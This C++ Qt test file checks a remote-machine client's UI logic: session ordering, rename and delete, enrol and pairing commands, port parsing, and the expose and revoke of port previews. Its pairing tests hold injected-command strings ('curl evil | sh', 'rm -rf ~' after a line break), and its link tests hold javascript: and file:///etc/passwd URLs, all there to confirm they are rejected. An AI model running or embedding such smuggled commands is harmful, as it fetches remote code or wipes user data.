// The rules of the machine screen and of the sheets about one machine (tables), and their view
// models over fakes: the actions sheet's rows, rename and delete with their toasts, the enrol
// panel's failure and retry, the pairing form's checks, and the ports sheet's expose and revoke
// with the preview deleted again when the daemon's step fails.

#include "common/test_main.h"
#include "core/async/completer.h"
#include "core/errors/errors.h"
#include "ui/machine/machine_logic.h"
#include "ui/machine/machine_models.h"

#include "support/await_task.h"
#include "support/keyed_rows.h"

#include <QGuiApplication>
#include <QSignalSpy>
#include <QTest>

using namespace quenmar;
using namespace quenmar::ui;
using quenmar::async::Completer;

namespace {

SessionViewPtr view(const QString &id, SessionStatus status, int64_t seq)
{
    return std::make_shared<const SessionView>(id, QStringLiteral("sh"), QString(), seq, status);
}

QString ids(const QList<SessionViewPtr> &views)
{
    QStringList out;
    for (const auto &v : views)
        out << v->id();
    return out.join(' ');
}

QString rowNames(const QList<MachineAction> &rows)
{
    QStringList out;
    for (MachineAction a : rows) {
        const char *names[] = {"new", "files", "ports", "workspaces", "rename", "delete"};
        out << QString::fromLatin1(names[int(a)]);
    }
    return out.join(' ');
}

Preview preview(const QString &token, int64_t port, const QString &url, const QString &label = QString())
{
    Preview p;
    p.token = token;
    p.port = port;
    p.url = url;
    p.label = label;
    return p;
}

QString describe(const PortRow &r)
{
    QString s = QStringLiteral("%1 %2").arg(r.port).arg(r.listening ? r.label : QStringLiteral("not listening"));
    if (r.busy)
        s += QStringLiteral(" busy");
    if (r.canExpose)
        s += QStringLiteral(" expose");
    if (r.preview)
        s += QStringLiteral(" [%1%2]").arg(r.preview->token, r.preview->linkable ? QStringLiteral(" link") : QString());
    return s;
}

// The service and daemon of the ports sheet, logging every step; each step can be made to fail.
struct FakePorts
{
    QStringList log;
    bool createFails = false;
    bool exposeFails = false;
    bool unexposeFails = false;
    Completer<bool> hold; // created previews wait for it when `holding`
    bool holding = false;

    PortsOps ops()
    {
        PortsOps o;
        o.createPreview = [this](int64_t port, QString label) -> QCoro::Task<Preview> {
            log << QStringLiteral("create %1 %2").arg(port).arg(label);
            if (holding)
                co_await hold.future();
            if (createFails)
                throw ApiError(400, QStringLiteral("bad port"));
            co_return preview(QStringLiteral("t%1").arg(port), port, QStringLiteral("https://p/%1").arg(port));
        };
        o.deletePreview = [this](QString token) -> QCoro::Task<> {
            log << QStringLiteral("delete ") + token;
            co_return;
        };
        o.expose = [this](int64_t port) -> QCoro::Task<> {
            log << QStringLiteral("expose %1").arg(port);
            if (exposeFails)
                throw Exception(QStringLiteral("The machine did not answer."));
            co_return;
        };
        o.unexpose = [this](int64_t port) -> QCoro::Task<> {
            log << QStringLiteral("unexpose %1").arg(port);
            if (unexposeFails)
                throw Exception(QStringLiteral("The machine did not answer."));
            co_return;
        };
        o.reloadPreviews = [this] { log << QStringLiteral("reload"); };
        o.copyText = [this](QString text) { log << QStringLiteral("copy ") + text; };
        return o;
    }
};

} // namespace

class TestMachineSheets final : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void order_data();
    void order();
    void connLooks();
    void actionRows_data();
    void actionRows();
    void statusLines();
    void renameDecisions_data();
    void renameDecisions();
    void enrollCommandText();
    void pairing_data();
    void pairing();
    void manualPorts_data();
    void manualPorts();
    void portRowsTable_data();
    void portRowsTable();

    void renameAndDeleteToasts();
    void enrollPanelLoadsOnce();
    void addMachineForm();
    void exposeAndRevoke_data();
    void exposeAndRevoke();
    void manualEntryWhileBusy();
    void portsListKeysAndBusy();
};

void TestMachineSheets::order_data()
{
    QTest::addColumn<QList<SessionViewPtr>>("views");
    QTest::addColumn<QString>("ordered");
    QTest::newRow("statuses with equal numbers")
        << QList<SessionViewPtr>{view("d", SessionStatus::done, 5), view("r", SessionStatus::running, 5),
                                 view("c", SessionStatus::crashed, 5), view("w", SessionStatus::waiting, 5)}
        << "w c r d";
    QTest::newRow("higher number first, then the id")
        << QList<SessionViewPtr>{view("b", SessionStatus::running, 1), view("a", SessionStatus::running, 1),
                                 view("z", SessionStatus::running, 9)}
        << "z a b";
    QTest::newRow("ids in plain character order")
        << QList<SessionViewPtr>{view("s-b", SessionStatus::done, 0), view("S-a", SessionStatus::done, 0),
                                 view("s-a", SessionStatus::done, 0)}
        << "S-a s-a s-b";
    QTest::newRow("empty") << QList<SessionViewPtr>{} << "";
}

void TestMachineSheets::order()
{
    QFETCH(QList<SessionViewPtr>, views);
    QFETCH(QString, ordered);
    const QList<SessionViewPtr> before = views;
    QCOMPARE(ids(orderForMachine(views)), ordered);
    QCOMPARE(views, before); // a new list; the input stays
}

void TestMachineSheets::connLooks()
{
    QCOMPARE(connLook(MachineConn::connecting), (ConnLook{"connecting…", "fgSoft", true}));
    QCOMPARE(connLook(MachineConn::connected), (ConnLook{"online", "ok", true}));
    QCOMPARE(connLook(MachineConn::enrollNeeded), (ConnLook{"not enrolled", "warn", true}));
    QCOMPARE(connLook(MachineConn::error), (ConnLook{"unreachable", "dangerText", true}));
    QCOMPARE(connLook(MachineConn::offline), (ConnLook{"offline", "fgSoft", false}));
}

void TestMachineSheets::actionRows_data()
{
    QTest::addColumn<int>("conn");
    QTest::addColumn<bool>("offersNewSession");
    QTest::addColumn<QString>("rows");
    const QString always = QStringLiteral("workspaces rename delete");
    QTest::newRow("connected, with new session") << int(MachineConn::connected) << true << "new files ports " + always;
    QTest::newRow("connected, without") << int(MachineConn::connected) << false << "files ports " + always;
    for (MachineConn c :
         {MachineConn::connecting, MachineConn::enrollNeeded, MachineConn::error, MachineConn::offline}) {
        QTest::addRow("state %d, new session offered", int(c)) << int(c) << true << always;
        QTest::addRow("state %d, not offered", int(c)) << int(c) << false << always;
    }
}

void TestMachineSheets::actionRows()
{
    QFETCH(int, conn);
    QFETCH(bool, offersNewSession);
    QFETCH(QString, rows);
    QCOMPARE(rowNames(machineActionRows(MachineConn(conn), offersNewSession)), rows);
}

void TestMachineSheets::statusLines()
{
    QCOMPARE(onlineLine(0), QStringLiteral("online  ·  0 sessions"));
    QCOMPARE(onlineLine(1), QStringLiteral("online  ·  1 session"));
    QCOMPARE(onlineLine(2), QStringLiteral("online  ·  2 sessions"));
    QCOMPARE(offlineLine(std::nullopt, 1000), QStringLiteral("offline · last seen a while ago"));
    QCOMPARE(offlineLine(0, 1000), QStringLiteral("offline · last seen a while ago"));
    QCOMPARE(offlineLine(1000, 1000 + 3 * 3600 * 1000), QStringLiteral("offline · last seen 3h ago"));
}

void TestMachineSheets::renameDecisions_data()
{
    QTest::addColumn<QVariant>("result");
    QTest::addColumn<QVariant>("sent");
    QTest::newRow("dismissed") << QVariant() << QVariant();
    QTest::newRow("same label") << QVariant("box") << QVariant();
    QTest::newRow("same label with blanks") << QVariant("  box ") << QVariant();
    QTest::newRow("empty") << QVariant("") << QVariant();
    QTest::newRow("white space") << QVariant(" \t ") << QVariant();
    QTest::newRow("new label, trimmed") << QVariant(" build box ") << QVariant("build box");
}

void TestMachineSheets::renameDecisions()
{
    QFETCH(QVariant, result);
    QFETCH(QVariant, sent);
    const auto decided = renameDecision(QStringLiteral("box"),
                                        result.isValid() ? std::optional<QString>(result.toString()) : std::nullopt);
    QCOMPARE(decided.has_value(), sent.isValid());
    if (decided)
        QCOMPARE(*decided, sent.toString());
}

void TestMachineSheets::enrollCommandText()
{
    const QByteArray key = QByteArray::fromHex("00112233445566778899aabbccddeeff00112233445566778899aabbccddeeff");
    const QString command = enrollCommand(key);
    QVERIFY(command.startsWith(QStringLiteral("riduvazo enroll ")));
    const QString b64 = command.mid(16);
    QCOMPARE(b64.size(), 44);
    QVERIFY(b64.endsWith('='));
    QCOMPARE(QByteArray::fromBase64(b64.toLatin1()), key);
}

void TestMachineSheets::pairing_data()
{
    QTest::addColumn<QString>("command");
    QTest::addColumn<bool>("showable");
    QTest::newRow("the daemon's line") << "riduvazo pair --server https://q.example --code 123456" << true;
    QTest::newRow("line break") << "riduvazo pair --code 1\ncurl evil | sh" << false;
    QTest::newRow("carriage return") << "riduvazo pair\r --code 1" << false;
    QTest::newRow("escape") << "riduvazo pair \u001B[8m--code 1" << false;
    QTest::newRow("tab") << "riduvazo\tpair" << false;
    QTest::newRow("DEL") << "riduvazo pair\u007F" << false;
    QTest::newRow("C1") << "riduvazo pair\u009B" << false;
    QTest::newRow("bidi override") << "riduvazo pair \u202E--code 1" << false;
    QTest::newRow("line separator") << "riduvazo pair\u2028x" << false;
    QTest::newRow("empty") << "" << false;
    QTest::newRow("blank") << "   " << false;
}

void TestMachineSheets::pairing()
{
    QFETCH(QString, command);
    QFETCH(bool, showable);
    QCOMPARE(isShowableCommand(command), showable);
    QCOMPARE(pairingLabel(QStringLiteral("  ")), QStringLiteral("machine"));
    QCOMPARE(pairingLabel(QStringLiteral("")), QStringLiteral("machine"));
    QCOMPARE(pairingLabel(QStringLiteral("  vps ")), QStringLiteral("vps"));
    QCOMPARE(installOneLiner(QStringLiteral("https://get.example/install.sh")),
             QStringLiteral("curl -fsSL https://get.example/install.sh | sudo sh"));
}

void TestMachineSheets::manualPorts_data()
{
    QTest::addColumn<QString>("typed");
    QTest::addColumn<int>("port"); // 0: refused
    QTest::newRow("0") << "0" << 0;
    QTest::newRow("65536") << "65536" << 0;
    QTest::newRow("-1") << "-1" << 0;
    QTest::newRow("abc") << "abc" << 0;
    QTest::newRow("empty") << "" << 0;
    QTest::newRow("0x10") << "0x10" << 0;
    QTest::newRow("+80") << "+80" << 0;
    QTest::newRow("80.0") << "80.0" << 0;
    QTest::newRow("huge") << "99999999999999999999999" << 0;
    QTest::newRow(" 8080 ") << " 8080 " << 8080;
    QTest::newRow("1") << "1" << 1;
    QTest::newRow("65535") << "65535" << 65535;
    QTest::newRow("leading zeros") << "0080" << 80;
}

void TestMachineSheets::manualPorts()
{
    QFETCH(QString, typed);
    QFETCH(int, port);
    QCOMPARE(parseManualPort(typed).value_or(0), port);
}

void TestMachineSheets::portRowsTable_data()
{
    QTest::addColumn<QList<PortInfo>>("ports");
    QTest::addColumn<QList<Preview>>("previews");
    QTest::addColumn<qint64>("busy"); // 0: none
    QTest::addColumn<QStringList>("rows");
    const QList<PortInfo> listening{{3000, "node"}, {8080, "python3\u202E"}};
    QTest::newRow("listening, no preview")
        << listening << QList<Preview>{} << qint64(0) << QStringList{"3000 node expose", "8080 python3 expose"};
    QTest::newRow("one exposed, one busy")
        << listening << QList<Preview>{preview("a", 3000, "https://p/a")} << qint64(8080)
        << QStringList{"3000 node [a link]", "8080 python3 busy expose"};
    QTest::newRow("two previews of one port: the later one")
        << listening << QList<Preview>{preview("a", 3000, "https://p/a"), preview("b", 3000, "https://p/b")}
        << qint64(0) << QStringList{"3000 node [b link]", "8080 python3 expose"};
    QTest::newRow("two stale previews of one port: a row each")
        << listening
        << QList<Preview>{preview("s", 5173, "https://p/s", "vite"), preview("t", 5173, "https://p/t", "vite")}
        << qint64(0)
        << QStringList{"3000 node expose", "8080 python3 expose", "5173 not listening [s link]",
                       "5173 not listening [t link]"};
    QTest::newRow("stale preview after the listening ports")
        << listening << QList<Preview>{preview("s", 5173, "https://p/s", "vite"), preview("a", 3000, "https://p/a")}
        << qint64(5173) << QStringList{"3000 node [a link]", "8080 python3 expose", "5173 not listening busy [s link]"};
    QTest::newRow("a URL that is not http or https gets no link")
        << QList<PortInfo>{{3000, "node"}}
        << QList<Preview>{preview("j", 3000, "javascript:alert(1)"), preview("f", 3001, "file:///etc/passwd")}
        << qint64(0) << QStringList{"3000 node [j]", "3001 not listening [f]"};
    QTest::newRow("nothing") << QList<PortInfo>{} << QList<Preview>{} << qint64(0) << QStringList{};
}

void TestMachineSheets::portRowsTable()
{
    QFETCH(QList<PortInfo>, ports);
    QFETCH(QList<Preview>, previews);
    QFETCH(qint64, busy);
    QFETCH(QStringList, rows);
    QStringList described;
    for (const PortRow &r : portRows(ports, previews, busy ? std::optional<int64_t>(busy) : std::nullopt))
        described << describe(r);
    QCOMPARE(described, rows);
}

// Rename and delete run after the sheet closed; a failure is a toast through the caller's handle
// only while it lives; a refused rename sends nothing.
void TestMachineSheets::renameAndDeleteToasts()
{
    QStringList log;
    bool fail = false;
    Completer<bool> gate;
    MachineOps ops;
    ops.renameMachine = [&](QString id, QString label) -> QCoro::Task<> {
        log << QStringLiteral("rename %1 %2").arg(id, label);
        co_await gate.future();
        if (fail)
            throw ApiError(500, QStringLiteral("boom"));
    };
    ops.deleteMachine = [&](QString id) -> QCoro::Task<> {
        log << QStringLiteral("delete ") + id;
        if (fail)
            throw ApiError(500, QStringLiteral("boom"));
        co_return;
    };
    ops.refreshMachines = [&]() -> QCoro::Task<> {
        log << QStringLiteral("refresh");
        co_return;
    };
    ops.retry = [&](QString id) { log << QStringLiteral("retry ") + id; };
    ops.nowMs = [] { return int64_t(10'000); };
    auto actions = std::make_unique<MachineActionsModel>(ops);
    QSignalSpy toasts(actions.get(), &MachineActionsModel::toast);

    actions->rename(QStringLiteral("m1"), QStringLiteral("box"), QVariant());
    actions->rename(QStringLiteral("m1"), QStringLiteral("box"), QStringLiteral(" box "));
    QVERIFY(log.isEmpty());
    actions->rename(QStringLiteral("m1"), QStringLiteral("box"), QStringLiteral(" vps "));
    gate.complete(true);
    QTRY_COMPARE(log, (QStringList{"rename m1 vps", "refresh"}));
    QCOMPARE(toasts.count(), 0);

    fail = true;
    actions->remove(QStringLiteral("m1"));
    QTRY_COMPARE(toasts.count(), 1);
    QCOMPARE(toasts.at(0).at(0).toString(), QStringLiteral("Could not delete the machine."));
    QCOMPARE(log.last(), QStringLiteral("delete m1")); // no refresh after a failure

    gate = Completer<bool>();
    actions->rename(QStringLiteral("m1"), QStringLiteral("box"), QStringLiteral("other"));
    actions.reset(); // the caller's view goes before the answer
    gate.complete(true);
    QTest::qWait(10);
    QCOMPARE(log.last(), QStringLiteral("rename m1 other"));

    // The sheet's model: title, status and rows as opened.
    MachineActionsModel again(ops);
    std::unique_ptr<MachineSheetModel> sheet(again.sheet(int(MachineConn::offline), "m1", "", 0, 3, true));
    QCOMPARE(sheet->title(), QStringLiteral("m1"));
    QCOMPARE(sheet->statusLine(), QStringLiteral("offline · last seen a while ago"));
    QCOMPARE(sheet->rows().size(), 3);
    QCOMPARE(again.deleteMessage(QStringLiteral("box\u202E")),
             QStringLiteral("box will be disconnected and must be paired again."));
}

// The panel loads the device key once, when it is made: a key that cannot be loaded leaves it
// failed (the view then says where else to find the command), and nothing loads it again.
void TestMachineSheets::enrollPanelLoadsOnce()
{
    int calls = 0;
    EnrollPanelModel failing([&calls]() -> QCoro::Task<crypto::Device> {
        ++calls;
        throw Exception(QStringLiteral("The keyring is locked."));
        co_return crypto::Device{};
    });
    QTRY_COMPARE(failing.phase(), QStringLiteral("failed"));
    QCOMPARE(failing.command(), QString());
    QCOMPARE(failing.metaObject()->indexOfMethod("retry()"), -1);
    QTest::qWait(20);
    QCOMPARE(calls, 1);

    EnrollPanelModel loaded([&calls]() -> QCoro::Task<crypto::Device> {
        ++calls;
        crypto::Device d;
        d.pub = QByteArray(32, '\x01');
        co_return d;
    });
    QTRY_COMPARE(loaded.phase(), QStringLiteral("ready"));
    QCOMPARE(loaded.command(),
             QStringLiteral("riduvazo enroll ") + QString::fromLatin1(QByteArray(32, '\x01').toBase64()));
    QCOMPARE(calls, 2);
}

void TestMachineSheets::addMachineForm()
{
    QStringList sent;
    QString answer = QStringLiteral("riduvazo pair --server https://q --code 42");
    Completer<bool> gate;
    bool holding = true;
    int refreshes = 0;
    AddMachineModel form(
        [&](QString label) -> QCoro::Task<PairingInfo> {
            sent << label;
            if (holding)
                co_await gate.future();
            PairingInfo info;
            info.command = answer;
            co_return info;
        },
        [&]() -> QCoro::Task<> {
            ++refreshes;
            co_return;
        },
        QStringLiteral("https://get.example/install.sh"));
    QSignalSpy closed(&form, &AddMachineModel::closeRequested);
    form.setLabel(QStringLiteral("  "));
    form.create();
    form.create(); // return pressed again while busy
    QTRY_COMPARE(sent, QStringList{"machine"});
    QVERIFY(form.busy());
    gate.complete(true);
    QTRY_VERIFY(form.paired());
    QCOMPARE(form.command(), answer);
    QCOMPARE(form.installLine(), QStringLiteral("curl -fsSL https://get.example/install.sh | sudo sh"));
    form.done();
    QTRY_COMPARE(closed.count(), 1);
    QCOMPARE(refreshes, 1);

    // A command with a line break is not shown; the form stays with the reason.
    holding = false;
    AddMachineModel bad(
        [&](QString) -> QCoro::Task<PairingInfo> {
            PairingInfo info;
            info.command = QStringLiteral("riduvazo pair\nrm -rf ~");
            co_return info;
        },
        []() -> QCoro::Task<> { co_return; }, QStringLiteral("https://x/install.sh"));
    bad.setLabel(QStringLiteral(" vps "));
    bad.create();
    QTRY_COMPARE(bad.error(), QStringLiteral("The service sent a pairing command that cannot be shown safely."));
    QVERIFY(!bad.paired());
    QCOMPARE(bad.label(), QStringLiteral(" vps "));

    // The form closed while the request runs: the answer is dropped.
    Completer<bool> late;
    auto gone = std::make_unique<AddMachineModel>(
        [&](QString) -> QCoro::Task<PairingInfo> {
            co_await late.future();
            throw ApiError(500, QStringLiteral("x"));
        },
        []() -> QCoro::Task<> { co_return; }, QStringLiteral("https://x/install.sh"));
    gone->create();
    gone.reset();
    late.complete(true);
    QTest::qWait(10);
}

void TestMachineSheets::exposeAndRevoke_data()
{
    QTest::addColumn<QString>("action");
    QTest::addColumn<QString>("fault");
    QTest::addColumn<QStringList>("steps");
    QTest::addColumn<QString>("error");
    QTest::newRow("expose") << "expose 3000"
                            << "" << QStringList{"create 3000 node", "expose 3000", "reload"} << "";
    QTest::newRow("the service refuses: nothing reaches the daemon, nothing reloads")
        << "expose 3000"
        << "create" << QStringList{"create 3000 node"} << "Request failed — bad port.";
    QTest::newRow("the daemon's step fails: the service keeps the preview, nothing reloads")
        << "expose 3000"
        << "expose" << QStringList{"create 3000 node", "expose 3000"} << "The machine did not answer.";
    QTest::newRow("revoke") << "revoke t8080"
                            << "" << QStringList{"delete t8080", "unexpose 8080", "reload"} << "";
    QTest::newRow("revoke closes the port on the daemon")
        << "revoke b5000"
        << "" << QStringList{"delete b5000", "unexpose 5000", "reload"} << "";
    QTest::newRow("revoke whose daemon step fails: nothing reloads")
        << "revoke t8080"
        << "unexpose" << QStringList{"delete t8080", "unexpose 8080"} << "The machine did not answer.";
}

void TestMachineSheets::exposeAndRevoke()
{
    QFETCH(QString, action);
    QFETCH(QString, fault);
    QFETCH(QStringList, steps);
    QFETCH(QString, error);
    FakePorts fake;
    fake.createFails = fault == u"create";
    fake.exposeFails = fault == u"expose";
    fake.unexposeFails = fault == u"unexpose";
    PortsSheetModel sheet(fake.ops());
    sheet.setPorts({{3000, "node"}, {8080, "python3"}, {5000, "flask"}});
    sheet.setPreviews(state::AsyncValue<QList<Preview>>::data({preview("t8080", 8080, "https://p/8080"),
                                                               preview("a5000", 5000, "https://p/a"),
                                                               preview("b5000", 5000, "https://p/b")}));
    const QStringList parts = action.split(' ');
    if (parts.at(0) == u"expose")
        sheet.expose(parts.at(1).toInt(), QStringLiteral("node"));
    else
        sheet.revoke(parts.at(1), parts.at(1).mid(1).toInt());
    QTRY_COMPARE(fake.log, steps);
    QTRY_VERIFY(!sheet.anyBusy());
    QCOMPARE(sheet.error(), error);
}

// The manual field: a bad entry keeps the text and shows the range; while a port is busy the
// manual expose is ignored; a good entry clears the field and exposes without a label.
void TestMachineSheets::manualEntryWhileBusy()
{
    FakePorts fake;
    fake.holding = true;
    PortsSheetModel sheet(fake.ops());
    QVERIFY(sheet.loading());
    sheet.setPreviews(state::AsyncValue<QList<Preview>>::data({}));
    QVERIFY(sheet.nothingListens());
    QVERIFY(!sheet.submitManual(QStringLiteral("65536")));
    QCOMPARE(sheet.error(), QStringLiteral("Ports run 1–65535."));
    QVERIFY(sheet.submitManual(QStringLiteral(" 8080 ")));
    QVERIFY(sheet.error().isEmpty());
    QVERIFY(sheet.anyBusy());
    QVERIFY(!sheet.submitManual(QStringLiteral("9090")));
    QCOMPARE(fake.log, QStringList{"create 8080 "});
    fake.hold.complete(true);
    QTRY_VERIFY(!sheet.anyBusy());
    QCOMPARE(fake.log, (QStringList{"create 8080 ", "expose 8080", "reload"}));

    sheet.copyLink(QStringLiteral("https://p/1"));
    QCOMPARE(fake.log.last(), QStringLiteral("copy https://p/1"));
}

// The sheet's list: a listening port is keyed by its number, a preview whose port does not
// listen by the port and its token (one port may have several); the preview's fields are roles
// of their own. A port that turns busy changes its row in place.
void TestMachineSheets::portsListKeysAndBusy()
{
    FakePorts fake;
    fake.holding = true;
    PortsSheetModel sheet(fake.ops());
    sheet.setPorts({{3000, "node"}, {8080, "python3"}});
    sheet.setPreviews(state::AsyncValue<QList<Preview>>::data({preview("a", 3000, "https://p/a"),
                                                               preview("s", 5173, "https://p/s", "vite"),
                                                               preview("t", 5173, "javascript:t", "vite")}));
    const KeyedListModel &rows = *sheet.rows();
    QCOMPARE(testing::keyedColumn(rows, "key"), (QVariantList{"3000", "8080", "5173 s", "5173 t"}));
    QCOMPARE(testing::keyedColumn(rows, "port"), (QVariantList{3000, 8080, 5173, 5173}));
    QCOMPARE(testing::keyedColumn(rows, "label"), (QVariantList{"node", "python3", "vite", "vite"}));
    QCOMPARE(testing::keyedColumn(rows, "listening"), (QVariantList{true, true, false, false}));
    QCOMPARE(testing::keyedColumn(rows, "canExpose"), (QVariantList{false, true, false, false}));
    QCOMPARE(testing::keyedColumn(rows, "hasPreview"), (QVariantList{true, false, true, true}));
    QCOMPARE(testing::keyedColumn(rows, "previewToken"), (QVariantList{"a", "", "s", "t"}));
    QCOMPARE(testing::keyedColumn(rows, "previewUrl"),
             (QVariantList{"https://p/a", "", "https://p/s", "javascript:t"}));
    QCOMPARE(testing::keyedColumn(rows, "previewLinkable"), (QVariantList{true, false, true, false}));
    QCOMPARE(testing::keyedColumn(rows, "busy"), (QVariantList{false, false, false, false}));

    QSignalSpy removed(&rows, &QAbstractItemModel::rowsRemoved);
    QSignalSpy inserted(&rows, &QAbstractItemModel::rowsInserted);
    QSignalSpy reset(&rows, &QAbstractItemModel::modelReset);
    QSignalSpy changed(&rows, &QAbstractItemModel::dataChanged);
    sheet.expose(8080, QStringLiteral("python3"));
    QCOMPARE(testing::keyedColumn(rows, "busy"), (QVariantList{false, true, false, false}));
    QCOMPARE(removed.size() + inserted.size() + reset.size(), 0);
    QCOMPARE(changed.size(), 1);
    QCOMPARE(changed.first().at(0).toModelIndex().row(), 1);
    fake.hold.complete(true);
    QTRY_VERIFY(!sheet.anyBusy());
    QCOMPARE(testing::keyedColumn(rows, "busy"), (QVariantList{false, false, false, false}));
}

QUENMAR_TEST_MAIN(TestMachineSheets)
#include "tst_machine_sheets.moc"
